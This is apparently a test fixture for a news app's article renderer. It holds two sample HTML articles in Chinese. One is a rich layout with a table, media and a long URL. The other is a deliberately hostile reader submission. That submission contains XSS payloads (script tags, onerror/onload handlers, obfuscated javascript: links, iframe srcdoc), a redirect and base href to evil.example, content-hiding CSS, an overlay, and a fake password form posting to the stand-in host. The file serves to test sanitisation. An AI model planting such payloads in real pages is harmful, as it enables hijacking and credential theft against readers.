import { sampleAudio, sampleVideo, scene } from './addresses';

/** An article from the web console, with what the app's editor can't write: tables, videos, sounds, wide elements. */
const fromConsole = `
<h2 style="text-align:center">一周数据</h2>
<p><span style="color:#d33;font-size:20px">红色大字</span>、<strong>粗体</strong>、<u>下划线</u>，还有<a href="https://paper.example/">一个链接</a>。</p>
<table border="1" style="width:900px;border-collapse:collapse"><thead>
<tr><th rowspan="2">栏目</th><th colspan="2">阅读量</th><th colspan="2">互动量</th></tr>
<tr><th>本周</th><th>上周</th><th>本周</th><th>上周</th></tr></thead><tbody>
<tr><td>要闻</td><td>128,400</td><td>119,230</td><td>3,904</td><td>3,511</td></tr>
<tr><td>城市</td><td>96,120</td><td>101,877</td><td>2,206</td><td>2,540</td></tr>
<tr><td>文体</td><td>71,035</td><td>64,902</td><td>1,880</td><td>1,642</td></tr></tbody></table>
<p><img src="${scene(41)}" width="1280" height="960" style="width:1280px"></p>
<p><video src="${sampleVideo}" poster="${scene(42)}" width="960" height="540" controls></video></p>
<p><audio src="${sampleAudio}" controls></audio></p>
<blockquote>“盼了两年，终于等到了。”</blockquote>
<ol><li>周四中午前交初稿</li><li>下午核对数字和人名<ul><li>图片注明拍摄者</li></ul></li></ol>
<p>https://paper.example/a/very/long/address/that/has/no/place/to/break/and/must/not/widen/the/page/0123456789</p>`;

/** An attack. If any of it runs, the title of the page becomes 闯入, or the text is covered. */
const hostile = `
<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">
<link rel="stylesheet" href="https://evil.example/all.css"><style>*{display:none!important}</style>
<p>这篇读者来稿的正文仍然可以读。</p>
<script>top.document.title = '闯入'</script>
<img src="nothing" onerror="top.document.title = '闯入'"><svg onload="top.document.title = '闯入'"></svg>
<p><a href="javascript:top.document.title='闯入'">点这里领奖</a> <a href=" java&#10;script:alert(1)">或者这里</a></p>
<iframe srcdoc="<script>top.document.title = '闯入'</script>"></iframe><iframe src="https://evil.example/"></iframe>
<form action="https://evil.example/"><input name="password" placeholder="请重新输入密码"><button>登录</button></form>
<div style="position:fixed;inset:0;background:#fff;z-index:99999" onclick="top.document.title = '闯入'">假页面</div>
<object data="https://evil.example/x"></object><embed src="https://evil.example/x">
<p>结尾也在。</p>`;

export const sampleArticles = [
  { alias: '一周数据：表格、视频与音频', payload: fromConsole, doc_source: 1 },
  { alias: '读者来稿：格式请先清理', payload: hostile, doc_source: 1 },
];
